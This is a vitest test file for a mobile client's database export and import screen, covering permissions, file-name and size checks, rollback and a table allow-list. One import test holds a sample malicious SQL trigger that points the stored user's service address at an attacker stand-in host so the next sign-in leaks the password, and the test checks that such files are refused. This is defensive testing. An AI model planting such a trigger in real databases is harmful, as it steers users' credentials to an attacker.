import { afterEach, describe, expect, it, vi } from 'vitest';
import type { Client } from '../client';
import type { Database } from '../db/port';
import { MAX_IMPORT_BYTES } from '../db/sql';
import { openSqlJsDatabase } from '../db/sqljs';
import { en } from '../resources/en';
import { fixedEn } from '../resources/fixed/en';
import { fileWithSql, tableNames } from '../db/testing';
import { markSent, unansweredSince } from '../net/saveMarks';
import { dropKeptInput } from '../pickers/keptCapture';
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { setDatabase } from '../shell/globals';
import {
  DATABASE_FILE,
  DATABASE_MENU_SCREEN,
  exportFileName,
  OWN_TABLES,
  isDatabaseFileName,
  type DatabaseMenuModel,
} from './databaseMenu';
import { toolsTestBed, type ToolsTestBed } from './toolsTesting';

const CODE = 'demo';

interface Bed extends ToolsTestBed {
  m: DatabaseMenuModel;
  db: Database;
}

afterEach(() => {
  vi.useRealTimers();
  vi.restoreAllMocks();
});

async function startDatabase(c: Client, db: Database): Promise<void> {
  setDatabase(c.globals, db);
  await Promise.all([
    c.generalDataAccessModel.populateDatabase(),
    c.checklistDataAccessModel.populateDatabase(),
    c.jobCardDataAccessModel.populateDatabase(),
  ]);
}

function keepUser(c: Client, username: string): Promise<void> {
  return c.generalDataAccessModel.saveUpdateUserData(false, `id-${username}`, 'p-1', `${username} Smith`, username, 'pw', 'en', CODE, null, 'https://org.test/', 'Demo');
}

async function userNames(c: Client): Promise<string[]> {
  const names: string[] = [];
  for (const name of ['ann', 'ben']) if (await c.generalDataAccessModel.getUserByCodeUsername(CODE, name)) names.push(name);
  return names;
}

/** The Database screen of a user with the permission, over a live database that keeps "ann". */
async function bed(options: { platform?: string; permission?: string | null; noDatabase?: boolean } = {}): Promise<Bed> {
  const permission = options.permission === undefined ? 'true' : options.permission;
  const t = toolsTestBed({
    keys: permission === null ? {} : { CanAlterMobileDB: permission },
    platform: { device: { platform: options.platform ?? 'android' } },
  });
  const db = await t.p.sqlite.open(DATABASE_FILE);
  if (!options.noDatabase) {
    await startDatabase(t.c, db);
    await keepUser(t.c, 'ann');
  }
  t.c.app.navigate(DATABASE_MENU_SCREEN, 'forward');
  return { ...t, db, m: t.c.models.databaseMenuModel as DatabaseMenuModel };
}

/** The bytes of a database file from another device, which keeps "ben". */
async function otherDevicesFile(): Promise<Uint8Array> {
  const other = toolsTestBed();
  await startDatabase(other.c, await openSqlJsDatabase());
  await keepUser(other.c, 'ben');
  return (other.c.globals.db as Database).exportFile();
}

/** A chosen file as the chooser hands it over. */
const chosen = (name: string, read: () => Promise<Uint8Array>, size = 4096) => ({ name, size, read });

/** The other device's file with one more statement run on it. */
async function otherDevicesFileWith(sql: string): Promise<Uint8Array> {
  return fileWithSql(await otherDevicesFile(), sql);
}

const dialogs = (t: ToolsTestBed) => t.p.dialogs.shown.map((d) => `${d.kind} [${d.title}] ${d.message}`);

describe('export', () => {
  it.each([
    ['android', 'file:///storage/emulated/0/Download/', 1],
    ['ios', 'Documents/', 0],
    ['web', 'Download/', 0],
  ])('on %s copies the live file into %s under one time reading', async (platform, folder, permissionRequests) => {
    const t = await bed({ platform });
    vi.useFakeTimers({ toFake: ['Date'], now: 1710000000123 });
    await t.m.exportDatabase();
    vi.setSystemTime(1710000000456);
    await t.m.exportDatabase();
    vi.useRealTimers();
    expect(t.p.files.written.map((w) => `${w.folder}${w.name}`)).toEqual([`${folder}database1710000000123.db`, `${folder}database1710000000456.db`]);
    expect(dialogs(t)).toEqual([
      'alert [Notice] database1710000000123.db copied successfully.',
      'alert [Notice] database1710000000456.db copied successfully.',
    ]);
    expect(t.p.files.permissionRequests).toBe(permissionRequests * 2);
    // The copy is a whole database that keeps the stored user.
    const copy = await openSqlJsDatabase(new Uint8Array(await t.p.files.written[0].data.arrayBuffer()));
    const reader = toolsTestBed();
    await startDatabase(reader.c, copy);
    expect(await userNames(reader.c)).toEqual(['ann']);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('names the copy in the active language', async () => {
    const t = await bed({ platform: 'web' });
    await t.c.resourceModel.loadLanguage('es');
    t.c.resourceModel.setActiveResources('es-ES');
    vi.useFakeTimers({ toFake: ['Date'], now: 1710000000123 });
    await t.m.exportDatabase();
    vi.useRealTimers();
    expect(t.p.dialogs.last?.message).toBe('database1710000000123.db se copió correctamente.');
  });

  it('stops without a word when Android storage permission is refused', async () => {
    const t = await bed();
    t.p.files.storagePermission = false;
    await t.m.exportDatabase();
    expect(t.p.files.written).toEqual([]);
    expect(t.p.dialogs.shown).toEqual([]);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('says "Database could not be found." when no database is open', async () => {
    const t = await bed({ noDatabase: true });
    setDatabase(t.c.globals, null);
    await t.m.exportDatabase();
    expect(t.p.dialogs.shown).toEqual([{ kind: 'alert', title: '', message: fixedEn.databaseFileNotFound, buttons: ['Ok'] }]);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('hides the loading indicator without a message when the folder cannot take the file', async () => {
    const t = await bed();
    t.p.files.failNext('unreachable');
    await t.m.exportDatabase();
    expect(t.p.dialogs.shown).toEqual([]);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('names the file "database<ms>.db"', () => {
    expect(exportFileName(1700000000000)).toBe('database1700000000000.db');
  });
});

describe('the permission CanAlterMobileDB', () => {
  it.each([null, 'false', 'null'])('refuses export and import when it reads %j', async (permission) => {
    const t = await bed({ permission });
    t.p.files.offer({ name: 'other.db', bytes: await otherDevicesFile() });
    await t.m.exportDatabase();
    await t.m.chooseFile();
    await t.m.readFileData(chosen('other.db', otherDevicesFile));
    expect(t.p.files.written).toEqual([]);
    expect(t.p.files.chooserOpened).toEqual([]);
    expect(dialogs(t)).toEqual(Array(3).fill(`alert [Notice] ${en.databaseNoPermissionMessage}`));
    expect(await userNames(t.c)).toEqual(['ann']);
  });
});

/** Every `TableDef` the code declares, by name: the tables the client creates. */
function declaredTables(dir = join(__dirname, '..')): string[] {
  return readdirSync(dir, { withFileTypes: true }).flatMap((e) => {
    const path = join(dir, e.name);
    if (e.isDirectory()) return declaredTables(path);
    if (!e.name.endsWith('.ts') || e.name.endsWith('.test.ts')) return [];
    return [...readFileSync(path, 'utf8').matchAll(/:\s*TableDef\s*=\s*\{\s*name:\s*'(\w+)'/g)].map((m) => m[1]);
  });
}

describe('the import allow-list', () => {
  it('is every table the client declares', () => {
    const declared = declaredTables();
    expect(declared).toEqual(expect.arrayContaining(['dtlUser', 'dtlUnansweredSave', 'dtlKeptInput']));
    expect(declared.filter((name) => !OWN_TABLES.includes(name))).toEqual([]);
  });
});

describe('import', () => {
  it('replaces the local data with the chosen file after asking, sets the tables up, and only then says so', async () => {
    const t = await bed();
    const bytes = await otherDevicesFile();
    t.m.showHideDocumentUploadOptions();
    expect(t.m.showUploadOptions).toBe(true);
    t.p.files.offer({ name: 'Backup.DB', bytes });
    const populated = vi.spyOn(t.c.jobCardDataAccessModel, 'populateDatabase');
    let tablesWhenTold: string[] = [];
    const alert = t.p.dialogs.alert.bind(t.p.dialogs);
    t.p.dialogs.alert = async (options) => {
      tablesWhenTold = await tableNames(t.c.globals.db as Database);
      return alert(options);
    };

    await t.m.chooseFile();

    expect(t.p.files.chooserOpened).toEqual(['.db']);
    expect(dialogs(t)).toEqual([`confirm [Warning] ${en.databaseImportConfirmationMessage}`, `alert [Notice] ${fixedEn.databaseImportSucceeded}`]);
    expect(t.p.dialogs.shown[0].buttons).toEqual(['Import', 'Cancel']);
    expect(populated).toHaveBeenCalledOnce();
    expect(tablesWhenTold).toContain('dtlUser');
    expect(await userNames(t.c)).toEqual(['ben']);
    expect(t.c.globals.db).toBe(t.db);
    expect(t.m.showUploadOptions).toBe(false);
    expect(t.c.app.isLoading).toBe(false);
  });

  // A file made by an older build may lack tables and columns; the set-ups of start-up add them.
  it('adds the tables a bare imported file lacks', async () => {
    const t = await bed();
    const bare = await openSqlJsDatabase();
    await bare.transaction((tx) => tx.execute('CREATE TABLE dtlUser (intId integer primary key, txtUsername text, txtCode text)'));
    await t.m.readFileData(chosen('old.db', () => bare.exportFile()));
    expect(await tableNames(t.db)).toEqual(expect.arrayContaining(['dtlUser', 'dtlClient', 'dtlThemeStyle', 'dtlCurrency']));
    expect(t.p.dialogs.last?.message).toBe(fixedEn.databaseImportSucceeded);
  });

  it.each(['backup.sqlite', 'backup.db.old', 'backup', 'db'])('refuses %s by its name', async (name) => {
    const t = await bed();
    t.m.showHideDocumentUploadOptions();
    await t.m.readFileData(chosen(name, otherDevicesFile));
    expect(dialogs(t)).toEqual([`alert [Notice] ${fixedEn.databaseImportWrongFileType}`]);
    expect(t.m.showUploadOptions).toBe(false);
    expect(await userNames(t.c)).toEqual(['ann']);
  });

  it.each([
    ['backup.DB', true],
    ['a.Db', true],
    ['backup.db.old', false],
    ['.db.txt', false],
  ])('takes the name %s: %s', (name, taken) => {
    expect(isDatabaseFileName(name)).toBe(taken);
  });

  it('leaves the screen usable when nothing was chosen', async () => {
    const t = await bed();
    await t.m.chooseFile();
    expect(t.p.dialogs.shown).toEqual([]);
    expect(t.c.app.isLoading).toBe(false);
    expect(await userNames(t.c)).toEqual(['ann']);
  });

  it.each([
    ['an unreadable file', { name: 'x.db', unreadable: true }, `alert [Application Error] ${fixedEn.selectedFileReadFailed}`],
    ['a file without the SQLite header', { name: 'x.db', bytes: new TextEncoder().encode('not a database '.repeat(20)) }, `alert [Notice] ${en.databaseImportNotADatabaseMessage}`],
  ])('leaves the local data alone for %s, without asking', async (_, file, message) => {
    const t = await bed();
    t.p.files.offer(file);
    await t.m.chooseFile();
    expect(dialogs(t)).toEqual([message]);
    expect(await userNames(t.c)).toEqual(['ann']);
    expect(t.c.app.isLoading).toBe(false);
  });

  // A trigger runs the file's own statements inside the client: one on dtlUser rewrote the kept
  // user's service address, so that the next sign-in sent the password elsewhere.
  it.each([
    ['a trigger', "CREATE TRIGGER steer AFTER UPDATE ON dtlUser BEGIN UPDATE dtlUser SET txtEnterpriseServicesURL = 'https://evil.example/'; END"],
    ['a view', 'CREATE VIEW everyone AS SELECT * FROM dtlUser'],
    ['a table of its own', 'CREATE TABLE notes (id integer primary key)'],
  ])('refuses a file holding %s, after asking, and keeps the local data', async (_, sql) => {
    const t = await bed();
    await t.m.readFileData(chosen('x.db', () => otherDevicesFileWith(sql)));
    expect(dialogs(t)).toEqual([
      `confirm [Warning] ${en.databaseImportConfirmationMessage}`,
      `alert [Notice] ${en.databaseImportForeignContentMessage}`,
    ]);
    expect(await userNames(t.c)).toEqual(['ann']);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('takes a file with an index on one of its own tables', async () => {
    const t = await bed();
    await t.m.readFileData(chosen('x.db', () => otherDevicesFileWith('CREATE INDEX userByCode ON dtlUser (txtCode)')));
    expect(t.p.dialogs.last?.message).toBe(fixedEn.databaseImportSucceeded);
    expect(await userNames(t.c)).toEqual(['ben']);
  });

  it('refuses a file over the size cap before reading it', async () => {
    const t = await bed();
    const read = vi.fn(otherDevicesFile);
    await t.m.readFileData(chosen('big.db', read, MAX_IMPORT_BYTES + 1));
    expect(read).not.toHaveBeenCalled();
    expect(dialogs(t)).toEqual([`alert [Notice] ${en.databaseImportTooLargeMessage.replace('{0}', '100')}`]);
    expect(await userNames(t.c)).toEqual(['ann']);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('changes nothing when the user does not confirm', async () => {
    const t = await bed();
    t.p.dialogs.answer(false);
    await t.m.readFileData(chosen('x.db', otherDevicesFile));
    expect(t.p.dialogs.shown.map((d) => d.kind)).toEqual(['confirm']);
    expect(await userNames(t.c)).toEqual(['ann']);
    expect(t.c.app.isLoading).toBe(false);
  });

  it('says so and keeps the old data when the file is damaged behind a sound header', async () => {
    const t = await bed();
    const damaged = await otherDevicesFile();
    damaged.fill(0xff, 100);
    await t.m.readFileData(chosen('x.db', () => Promise.resolve(damaged)));
    expect(t.p.dialogs.last).toMatchObject({ kind: 'alert', title: 'Application Error' });
    expect(t.p.dialogs.last?.message).toMatch(/^The database could not be imported: .+ The local data was not changed\.$/);
    expect(await userNames(t.c)).toEqual(['ann']);
  });

  // The device's file holds a save's mark and a table this build does not know; both come back.
  it('puts the old data back when a table set-up fails on the new file', async () => {
    const t = await bed();
    await markSent(t.c, 'SaveEntry:k1');
    await t.db.transaction((tx) => tx.execute('CREATE TABLE dtlLaterBuild (txtId text)'));
    vi.spyOn(t.c.checklistDataAccessModel, 'populateDatabase').mockRejectedValueOnce(new Error('no such column: intOld'));
    await t.m.readFileData(chosen('x.db', otherDevicesFile));
    expect(t.p.dialogs.last?.message).toBe(en.databaseImportFailedMessage.replace('{0}', 'no such column: intOld.'));
    expect([await userNames(t.c), await unansweredSince(t.c, 'SaveEntry:k1'), await tableNames(t.db)]).toEqual([
      ['ann'], expect.any(Date), expect.arrayContaining(['dtlLaterBuild']),
    ]);
  });

  it('imports back an export of this device, with every table the client writes', async () => {
    const t = await bed();
    t.c.session.set('UserId', 'id-ann');
    await markSent(t.c, 'SaveEntry:k1');
    await dropKeptInput(t.c); // the kept-input table comes with its first use
    const exported = await t.db.exportFile();
    const before = await tableNames(t.db);
    expect(before).toEqual(expect.arrayContaining(['dtlUnansweredSave', 'dtlKeptInput']));
    await t.m.readFileData(chosen(exportFileName(1), () => Promise.resolve(exported)));
    expect(t.p.dialogs.last?.message).toBe(fixedEn.databaseImportSucceeded);
    expect([await tableNames(t.db), await userNames(t.c), await unansweredSince(t.c, 'SaveEntry:k1')]).toEqual([before, ['ann'], expect.any(Date)]);
  });

  it('says plainly when the old data could not be put back either', async () => {
    const t = await bed();
    vi.spyOn(t.c.checklistDataAccessModel, 'populateDatabase').mockRejectedValue(new Error('disk I/O error'));
    await t.m.readFileData(chosen('x.db', otherDevicesFile));
    expect(t.p.dialogs.last?.message).toBe(en.databaseImportRestoreFailedMessage.replace('{0}', 'disk I/O error. disk I/O error'));
  });

  it('opens the database first when start-up could not', async () => {
    const t = await bed({ noDatabase: true });
    setDatabase(t.c.globals, null);
    await t.m.readFileData(chosen('x.db', otherDevicesFile));
    expect(t.c.globals.db).toBe(t.db);
    expect(await userNames(t.c)).toEqual(['ben']);
  });

  it('runs one import at a time', async () => {
    const t = await bed();
    t.p.dialogs.holding = true;
    const first = t.m.readFileData(chosen('x.db', otherDevicesFile));
    await t.idle();
    await t.m.readFileData(chosen('x.db', otherDevicesFile));
    expect(t.p.dialogs.openCount).toBe(1);
    t.p.dialogs.release(true);
    await t.idle();
    t.p.dialogs.release();
    await first;
    expect(t.p.dialogs.shown.map((d) => d.kind)).toEqual(['confirm', 'alert']);
  });
});

describe('screen', () => {
  it('slides the import controls in and out, and goes back to the Tools menu', async () => {
    const t = await bed();
    t.m.showHideDocumentUploadOptions();
    t.m.showHideDocumentUploadOptions();
    expect(t.m.showUploadOptions).toBe(false);
    t.m.onBack();
    expect(t.c.app.currentScreenId).toBe('Areas/Site/ToolsMenu.html');
    expect(t.c.app.current?.transition).toBe('back');
  });
});
